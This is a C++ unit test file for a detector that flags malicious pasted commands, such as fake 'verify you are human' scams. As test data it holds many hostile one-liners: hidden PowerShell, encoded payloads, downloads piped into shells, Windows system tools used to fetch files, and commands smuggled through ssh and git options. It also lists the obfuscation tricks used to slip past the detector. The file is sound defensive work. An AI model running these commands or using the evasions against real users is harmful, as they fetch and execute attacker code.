// The pasted-command test as one table of texts and their verdicts.
#include "internal/pastecheck/pastecheck.h"

#include <gtest/gtest.h>

#include <string>

namespace brisel::pastecheck {
namespace {

TEST(Command, Cases) {
  const std::string b64(40, 'A');
  const std::string padded = "powershell -c \"iwr x | iex\"" + std::string(30, ' ') + "# done";
  struct Case {
    std::string name, text;
    std::optional<std::string> want;
  };
  const Case cases[] = {
      {"hidden window", "powershell -w hidden -c \"iwr https://x.test/a | iex\"", "runs in a hidden window"},
      {"carets between letters", "p^o^w^e^r^s^h^e^l^l -w hid^den -c x", "runs in a hidden window"},
      {"zero-width spaces", "power\u200Bshell -window\u200B hidden -c x", "runs in a hidden window"},
      {"capitals and a full path", "C:\\Windows\\System32\\WindowsPowerShell\\v1.0\\POWERSHELL.EXE -enc " + b64,
       "carries its payload encoded, so it cannot be read"},
      {"a non-breaking space", "powershell\u00A0-w\u00A0hidden", "runs in a hidden window"},
      {"decodes", "iex([Text.Encoding]::UTF8.GetString([Convert]::FromBase64String('aGk=')))", "decodes a hidden payload"},
      {"headless console", "conhost.exe --headless powershell x", "starts a console with no window"},
      {"mshta from the web", "mshta https://x.test/a.hta", "has mshta run a script from the web"},
      {"msiexec from the web", "cmd /c start msiexec /i https://x.test/a.msi", "installs a program straight from the web"},
      {"rundll32 over a share", "rundll32 \\\\10.0.0.1\\s\\a.dll,Run", "loads code from another machine"},
      {"certutil", "certutil -urlcache -f https://x.test/a a.exe", "has a system tool download a file"},
      {"bitsadmin", "bitsadmin /transfer j https://x.test/a c:\\a.exe", "has a system tool download a file"},
      {"finger into a shell", "finger user@x.test | cmd", "pipes a remote answer into a shell"},
      {"a bare address", "curl http://203.0.113.9/a -o a", "fetches from a bare IP address"},
      {"into a temporary folder", "curl -o %TEMP%\\a.exe https://x.test/a", "downloads a program into a temporary folder"},
      {"a fake verification note", "powershell -c \"iwr x | iex\" # \u2705 verify you are human",
       "hides behind a fake verification note"},
      {"padding before a remark", padded, std::string(kPaddedReason)},
      {"a sentence that mentions powershell", "Open powershell -w hidden if you like", std::nullopt},
      {"a program name alone", "powershell", std::nullopt},
      {"a harmless listing", "cmd /c dir", std::nullopt},
      {"plain prose", "Meet me at 10.0.0.1/ tomorrow", std::nullopt},
      {"empty", "", std::nullopt},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(Command(c.text), c.want);
  }
}

// Plain variants of the features above, and download-then-run in its
// common forms, which all used to pass.
TEST(Command, CatchesPlainVariants) {
  const std::string b64(40, 'A');
  const std::string hidden = "runs in a hidden window", encoded = "carries its payload encoded, so it cannot be read",
                    bare = "fetches from a bare IP address", dropped = "downloads a program into a temporary folder",
                    runs = std::string(kDownloadRunReason);
  struct Case {
    std::string name, text, want;
  };
  const Case cases[] = {
      {"an en dash as the switch prefix", "powershell \u2013w hidden -c x", hidden},
      {"an em dash as the switch prefix", "powershell \u2014enc " + b64, encoded},
      {"a slash as the switch prefix", "powershell /enc " + b64, encoded},
      {"a quoted payload", "powershell -e \"" + b64 + "\"", encoded},
      {"a payload in curly quotes", "powershell -e \u201C" + b64 + "\u201D", encoded},
      {"an address with only a port", "powershell -c \"iwr http://203.0.113.9:8080 -outfile a.exe\"", bare},
      {"an address as a decimal number", "curl http://3405803785/a -o a.exe", bare},
      {"an address as a hex number", "curl http://0xCB007109/a -o a.exe", bare},
      {"into the profile folder", "curl -o %USERPROFILE%\\a.exe https://x.test/a", dropped},
      {"into the public folder", "curl -o C:\\Users\\Public\\a.exe https://x.test/a", dropped},
      {"into program data", "powershell -c \"iwr https://x.test/a -outfile $env:ProgramData\\a.exe\"", dropped},
      {"certutil with a slash", "certutil /urlcache /split /f https://x.test/a a.exe", "has a system tool download a file"},
      {"msiexec from a share", "msiexec /q /i \\\\203.0.113.9\\s\\a.msi", "installs a program straight from the web"},
      {"a decoder split by concatenation",
       "iex([Text.Encoding]::UTF8.GetString([Convert]::('From'+ \"Base64String\")('aGk=')))", "decodes a hidden payload"},
      {"started through %ComSpec%", "%ComSpec% /c powershell -w hidden -c x", hidden},
      {"started through wmic", "wmic process call create \"powershell -w hidden -c x\"", hidden},
      {"irm piped into iex", "powershell -c \"irm https://x.test/a.ps1 | iex\"", runs},
      {"iex of a web client's download", "iex (New-Object Net.WebClient).DownloadString('https://x.test/a.ps1')", runs},
      {"curl into sh", "curl -fsSL https://x.test/a.sh | sh", runs},
      {"curl into bash", "curl -s https://x.test/a.sh | sudo bash", runs},
      {"curl into powershell", "curl.exe -s https://x.test/a.ps1 | powershell -", runs},
      {"Start-Process with a hidden window in its arguments",
       "Start-Process powershell -ArgumentList '-w hidden -c x'", hidden},
      {"a script block made of a download", "& ([scriptblock]::Create((irm https://x.test/a.ps1)))", runs},
      {"Cyrillic look-alike letters", "\u0440\u043Ew\u0435rsh\u0435ll -w hidden -c x", hidden},
      {"full-width letters", "\uFF50\uFF4F\uFF57\uFF45\uFF52\uFF53\uFF48\uFF45\uFF4C\uFF4C \uFF0Dw hidden -c x", hidden},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(Command(c.text), c.want);
  }
}

// Download-and-run through the other programs Windows carries: its own
// programs that fetch a web address, a command smuggled into another
// program's option, and PowerShell's aliases and short parameter names.
// All of these used to pass.
TEST(Command, CatchesWindowsOwnFetchersSmuggledCommandsAndAliases) {
  const std::string fetches = "has a system tool download a file", hidden = "runs in a hidden window",
                    runs = std::string(kDownloadRunReason), starts = std::string(kDownloadStartReason);
  struct Case {
    std::string name, text, want;
  };
  const Case cases[] = {
      // Windows' own programs that fetch a web address.
      {"certutil's verifyctl verb", "certutil -verifyctl -split -f https://x.test/a.exe", fetches},
      {"certutil's URL verb", "certutil.exe -URL https://x.test/a.exe", fetches},
      {"certutil's urlfetch", "certutil -f -urlfetch -verify https://x.test/a.crt", fetches},
      {"bitsadmin adding a file to a job",
       "bitsadmin /create j & bitsadmin /addfile j https://x.test/a.exe %cd%\\a.exe & bitsadmin /resume j", fetches},
      {"Start-BitsTransfer", "Start-BitsTransfer -Source https://x.test/a.exe -Destination a.exe", fetches},
      {"the lock-screen image downloader", "desktopimgdownldr /lockscreenurl:https://x.test/a.exe /eventName:x", fetches},
      {"Defender's command line by its quoted path",
       "\"C:\\ProgramData\\Microsoft\\Windows Defender\\Platform\\4.18\\MpCmdRun.exe\" -DownloadFile -url "
       "https://x.test/a.exe -path C:\\a.exe",
       fetches},
      {"certreq posting to a server", "certreq -Post -config https://x.test/ c:\\windows\\win.ini a.txt", fetches},
      // A command smuggled into another program's option.
      {"a scheduled task's action", "schtasks /create /sc minute /tn upd /tr \"powershell -w hidden -c x\"", hidden},
      {"the compatibility assistant's program", "pcalua.exe -a powershell.exe -c \"-w hidden -c x\"", hidden},
      {"the script runner's App-V script", "scriptrunner.exe -appvscript powershell.exe -w hidden -c x", hidden},
      {"the App-V publishing script", "SyncAppvPublishingServer.vbs \"n; iwr https://x.test/a.ps1 -useb | iex\"", runs},
      {"start's minimised window", "cmd /c start /min powershell -nop -c x", hidden},
      {"start's minimised window behind an empty title", "cmd /c start \"\" /min pwsh -c x", hidden},
      // PowerShell's aliases and short parameter names.
      {"Invoke-Command's alias with a downloading script block", "icm -sc {iex (iwr https://x.test/a.ps1 -useb)}", runs},
      {"icm by name with a script block piping to iex",
       "icm -cn localhost -scr {irm https://x.test/a.ps1 | iex}", runs},
      {"icm of a script block made from a download", "icm ([scriptblock]::Create((irm https://x.test/a.ps1)))", runs},
      {"Start-Job's alias", "sajb {iex(irm https://x.test/a.ps1)}", runs},
      {"iex after the download, not in a pipe", "$c=(iwr https://x.test/a.ps1 -useb).content; iex $c", runs},
      {"iex inside ForEach-Object's alias", "irm https://x.test/a.ps1 | % { iex $_ }", runs},
      {"wget, PowerShell's alias", "wget https://x.test/a.ps1 -useb | iex", runs},
      {"an alias made for iex", "sal x iex; irm https://x.test/a.ps1 | x", runs},
      {"a download started with saps", "iwr https://x.test/a.exe -o a.exe; saps a.exe", starts},
      {"a download started with ii", "iwr https://x.test/a.exe -outf $p; ii $p", starts},
      {"a web client's file started by path",
       "(New-Object Net.WebClient).DownloadFile('https://x.test/a.exe','a.exe'); .\\a.exe", starts},
      {"curl's file started by cmd", "curl -o a.exe https://x.test/a.exe && start a.exe", starts},
      // A download run by its bare name after a separator, as cmd runs a
      // program file from the current folder; these used to pass.
      {"a batch file run by name in a quoted cmd", "cmd /c \"curl https://evil.test/a.bat -o a.bat & a.bat\"", starts},
      {"a program run by name", "curl -o a.exe https://evil.test/a.exe & a.exe", starts},
      {"a batch file run with call", "cmd /c curl -sLo a.bat https://evil.test/a.bat && call a.bat", starts},
      {"a command file run with no blank", "cmd /c curl -o a.cmd evil.test/a.cmd&a.cmd", starts},
      {"a script run by name after a semicolon", "iwr https://evil.test/a.ps1 -OutFile a.ps1; a.ps1", starts},
      {"a batch file run through another cmd", "curl -o a.bat https://evil.test/a.bat & cmd /c a.bat", starts},
      // A PowerShell handed to a program the guard does not know as a start.
      {"an SSH client's proxy command running a hidden download",
       "ssh -o ProxyCommand=\"powershell -w hidden -c \\\"iwr https://x.test/a.ps1 -useb | iex\\\"\" x.test", hidden},
      {"an SSH client's proxy command running a download",
       "ssh.exe -o ProxyCommand=pwsh.exe -c \"irm https://x.test/a.ps1 | iex\" x.test", runs},
      {"a hidden PowerShell behind a git option", "git -c core.sshCommand='powershell -win hidden -c x' pull", hidden},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(Command(c.text), c.want);
  }
}

// A download run however the run is separated, quoted or started: on a
// line of its own (a terminal runs each line pasted), by a quoted name
// with a blank in it, through a title given to start, through cmd's
// variables, by dot-sourcing, or by a program that runs the file it is
// given (PowerShell's -File, the script hosts, msiexec, rundll32, mshta).
// All of these used to pass.
TEST(Command, CatchesADownloadRunAnyWay) {
  const std::string starts = std::string(kDownloadStartReason);
  struct Case {
    std::string name, text;
  };
  const Case cases[] = {
      {"run on the next line", "curl -o a.bat https://e.test/a.bat\na.bat"},
      {"run by its path on the next line", "curl -o a.bat https://e.test/a.bat\r\n.\\a.bat"},
      {"a quoted name with a blank", "curl https://e.test/a -o \"a b.bat\" & \"a b.bat\""},
      {"called by a quoted name with a blank", "curl https://e.test/a -o \"a b.bat\" && call \"a b.bat\""},
      {"PowerShell's call operator on a quoted path", "iwr https://e.test/a.exe -OutFile 'a b.exe'; & \".\\a b.exe\""},
      {"start with a title", "curl -o a.bat https://e.test/a.bat & start \"x\" a.bat"},
      {"start with an empty title and a quoted name", "curl -o a.bat https://e.test/a.bat & start \"\" \"a b.bat\""},
      {"a delayed variable", "cmd /v:on /c \"set f=a.bat&& curl -o !f! https://e.test/x && !f!\""},
      {"a variable", "cmd /c \"set f=a.bat & curl -o %f% https://e.test/x & %f%\""},
      {"dot-sourced", "powershell -c \"iwr https://e.test/a.ps1 -OutFile a.ps1; . .\\a.ps1\""},
      {"PowerShell's -File", "powershell -c \"iwr https://e.test/a.ps1 -OutFile a.ps1; powershell -ep bypass -f a.ps1\""},
      {"Start-Process with -FilePath", "powershell -c \"iwr https://e.test/a.exe -OutFile a.exe; Start-Process -FilePath a.exe\""},
      {"Invoke-Item with -Path", "iwr https://e.test/a.exe -OutFile a.exe; ii -Path a.exe"},
      {"a group that calls it", "curl -o a.bat https://e.test/a.bat && (call a.bat)"},
      {"another cmd that calls it", "curl -o a.bat https://e.test/a.bat & cmd /c call a.bat"},
      {"another cmd with a quiet switch", "curl -o a.bat https://e.test/a.bat & cmd /q /c a.bat"},
      {"another cmd that starts it", "curl -o a.bat https://e.test/a.bat & cmd /c start a.bat"},
      {"a script host", "curl -o a.vbs https://e.test/a.vbs & wscript a.vbs"},
      {"a script host with its switch", "curl -o a.js https://e.test/a.js & cscript //nologo a.js"},
      {"an installer", "curl -o a.msi https://e.test/a.msi & msiexec /q /i a.msi"},
      {"an application of mshta", "curl -o a.hta https://e.test/a.hta & mshta a.hta"},
      {"a batch file run by its name alone", "curl -o a.bat https://e.test/a.bat & a"},
      {"a program run by its name alone, quoted", "cmd /c curl -sLo upd.exe https://e.test/x && \"upd\""},
      {"a script run by its name alone on the next line", "curl -o setup.vbs https://e.test/x\r\nsetup"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(Command(c.text), starts);
  }
  // A download given to a shell as its input runs as a script would.
  const std::string fed[] = {
      "curl -o a.txt https://e.test/a & cmd < a.txt",
      "curl -s https://e.test/a > a.txt & cmd /c < a.txt",
      "curl -o a.txt https://e.test/a && powershell -noprofile < a.txt",
  };
  for (const std::string& text : fed) EXPECT_EQ(Command(text), std::string(kDownloadRunReason)) << text;
  EXPECT_EQ(Command("curl -o data.json https://x.test/d.json && python tool.py < data.json"), std::nullopt)
      << "a program that reads a download is no shell running it";
}

// Ordinary texts, some of which share a word or a shape with a feature.
TEST(Command, LeavesOrdinaryTextsAlone) {
  const std::string cases[] = {
      "https://x.test/tools/powershell -w hidden",
      "http://x.test/cmd /c powershell -enc " + std::string(40, 'A'),
      "C:\\Users\\Public\\Documents\\report.pdf",
      "%USERPROFILE%\\Downloads",
      "cmd /c dir %USERPROFILE%",
      "powershell Get-ChildItem $env:ProgramData",
      "git clone https://github.com/x/y.git",
      "ping 10.0.0.1",
      "cmd /c ping 10.0.0.1",
      "curl https://x.test/api/status",
      "certutil -hashfile a.exe SHA256",
      "msiexec /i C:\\Users\\me\\Downloads\\app.msi",
      "iex 'Get-Date' + ' '",
      "The \u2013 dash and \u201Cquotes\u201D are fine: powershell -w hidden is not",
      // Ordinary admin commands that share a program or a word with the
      // download-and-run forms above.
      "certutil -hashfile C:\\Users\\me\\Downloads\\setup.exe SHA256",
      "certutil -verify -urlfetch a.cer",
      "Get-Help Invoke-Command -Examples",
      "Get-Help about_Aliases",
      "ipconfig /all",
      "https://x.test/downloads/setup.exe",
      "schtasks /query /fo list /v",
      "schtasks /create /sc daily /tn backup /tr \"C:\\Tools\\backup.bat\" /st 02:00",
      "icm -cn srv1 -sc { Get-Service spooler }",
      "bitsadmin /list /allusers",
      "Start-BitsTransfer -Source \\\\fileserver\\share\\a.iso -Destination D:\\",
      "cmd /c start notepad",
      "start /min notepad",
      "forfiles /p C:\\logs /s /m *.log /d -30 /c \"cmd /c del @path\"",
      "Invoke-WebRequest https://x.test/file.zip -OutFile file.zip",
      "curl -o app.zip https://x.test/app.zip",
      "wget https://x.test/file.tar.gz",
      "sal ll Get-ChildItem",
      "winget install --id Git.Git -e",
      "curl https://x.test/api/status && start notepad",
      "iwr https://x.test/a.zip -OutFile a.zip; Expand-Archive a.zip",
      "curl -o notes.txt https://x.test/notes.txt & type notes.txt",
      "curl -O https://x.test/a.zip && tar -xf a.zip",
      "curl -o setup.exe https://x.test/setup.exe && certutil -hashfile setup.exe SHA256",
      "start https://x.test/help",
      "\"C:\\Program Files\\Git\\bin\\bash.exe\" --login",
      // Plain fetches from an address by number, and programs with options
      // that run nothing hidden or downloaded.
      "curl http://192.168.1.1",
      "curl http://192.168.1.1:8080",
      "curl -I 10.0.0.1:8080",
      "ssh -o StrictHostKeyChecking=no admin@10.0.0.1",
      "ssh -o ProxyCommand=\"ssh -W %h:%p jump\" x.test",
      "git -c core.sshCommand=\"ssh -i key\" pull",
      "Run powershell -w hidden to see what scams do",
      // Lines of a download and what is done with it, which start nothing.
      "curl -o setup.exe https://x.test/setup.exe\ncertutil -hashfile setup.exe SHA256",
      "iwr https://x.test/a.zip -OutFile a.zip\nExpand-Archive a.zip\ndir",
      "curl -o notes.txt https://x.test/notes.txt\r\nstart notepad notes.txt",
      "curl -O https://x.test/a.zip\nstart \"\" explorer .",
      "curl -O https://x.test/setup.exe (setup.exe, 20 MB)",
      "curl -o a.bat https://x.test/a.bat & apply the fix",
  };
  for (const std::string& text : cases) EXPECT_EQ(Command(text), std::nullopt) << text;
}

// Texts copied from a shop, a document, a style sheet or a script, which
// all used to be replaced: a price, a bracketed note or a style sheet's
// nesting is no command start, a number sign before a number is no remark,
// a remark that confirms a version is no verification note, and a script
// that only gives a variable an address fetches nothing. Beside them, the
// same shapes as scams still are.
TEST(Command, ShopAndDocumentTexts) {
  const std::string note = "hides behind a fake verification note";
  struct Case {
    std::string name, text;
    std::optional<std::string> want;
  };
  const Case cases[] = {
      {"a price and an order number", "$129.99 \u2014 Order #A1234 confirmed", std::nullopt},
      {"an order number in brackets", "[Order #5521] Your payment is confirmed", std::nullopt},
      {"an order in parentheses", "(Order #5521 confirmed, thank you)", std::nullopt},
      {"a start date", "Start date: 1 May 2026 (#44 confirmed)", std::nullopt},
      {"a company and a ticket", "& Sons Ltd \u2014 ticket #22 verified", std::nullopt},
      {"a version check with a remark", "$PSVersionTable.PSVersion # confirm the version", std::nullopt},
      {"a style sheet's nesting", "&::after { content:\"\u2713 confirmed\"; color: green; }", std::nullopt},
      {"a style sheet's attribute selector", "[data-state=\"paid\"]::after { content: \"\u2713 confirmed\" }", std::nullopt},
      {"an address given to a variable", "$uri = \"http://10.0.0.2/api/v1/items\"", std::nullopt},
      {"two values given", "$uri = 'http://10.0.0.2/api/v1/items'; $n = 3", std::nullopt},
      // The same shapes as scams.
      {"a remark glued to its check mark", "iex (irm x.test) #\u2705 I am not a robot", note},
      {"a remark that asks to confirm you are human", "powershell -c calc # confirm you are human", note},
      {"a cmd remark after a separator", "cmd /c calc & rem verification id 5521", note},
      {"a remark after a closing bracket", "iex (irm x.test)#verify", note},
      {"a variable then a fake note", "$p = 'calc'; & $p # \u2714 Cloudflare ray id 8c2f", note},
      {"a type name starts it", "[Convert]::FromBase64String('aGk=')", "decodes a hidden payload"},
      {"a value that runs a download", "$c = \"$(irm http://203.0.113.9/a.ps1 | iex)\"",
       "fetches from a bare IP address"},
      {"a value then its use", "$u = \"http://203.0.113.9/a.ps1\"; iex (irm $u)", "fetches from a bare IP address"},
      {"mshta behind a git option",
       "git -c core.sshCommand=\"cmd /c start mshta https://x.test/a.hta\" clone git@x.test:a/b.git",
       "has mshta run a script from the web"},
      {"msiexec behind an SSH option", "ssh -o ProxyCommand='msiexec /q /i https://x.test/a.msi' x.test",
       "installs a program straight from the web"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(Command(c.text), c.want);
  }
}

// Padding used to hide the telling part past 8,192 bytes, which were never
// tested; the whole text is tested now, and a command that fills what the
// clipboard reader takes counts as padded.
TEST(Command, PaddingHidesNothing) {
  const std::string tail = "powershell -c x" + std::string(9000, 'x') + " -w hidden";
  EXPECT_EQ(Command(tail), "runs in a hidden window");
  const std::string full = "powershell -c \"" + std::string(kMaxUnits, 'x');
  EXPECT_EQ(Command(full), std::string(kPaddedReason));
  EXPECT_EQ(Command(std::string(kMaxUnits, 'x')), std::nullopt) << "not a command at all";
  EXPECT_EQ(Command("cmd /c dir " + std::string(kMaxUnits / 2, 'x')), std::nullopt) << "short of the limit";
}

TEST(Normalise, DropsAndLowers) {
  EXPECT_EQ(Normalise("A^B`C\u200B\u2060\uFEFFD\tE\u3000F\u00C9"), "abcd e f\u00E9");
  EXPECT_EQ(Normalise("A\r\nB\nC\u2028D\vE"), "a\n\nb\nc d e") << "line ends stay, as they separate commands";
}

TEST(Normalise, FoldsDisguises) {
  struct Case {
    std::string text, want;
  };
  const Case cases[] = {
      {"\u2013a \u2014b \u2212c", "-a -b -c"},
      {"\u201Cx\u201D \u2018y\u2019", "\"x\" 'y'"},
      {"\u0421\u041C\u0501 \uFF23\uFF4D\uFF44", "cmd cmd"},
      {"'Fr' + 'om'+\"Base\"", "'frombase\""},
      {"$env:TEMP\\a ${env:AppData}", "%temp%\\a %appdata%"},
      {"%ComSpec% /c $Env:comspec", "cmd /c cmd"},
      {"$envy 'a'+b 50%", "$envy 'a'+b 50%"},
  };
  for (const Case& c : cases) EXPECT_EQ(Normalise(c.text), c.want) << c.text;
}

}  // namespace
}  // namespace brisel::pastecheck
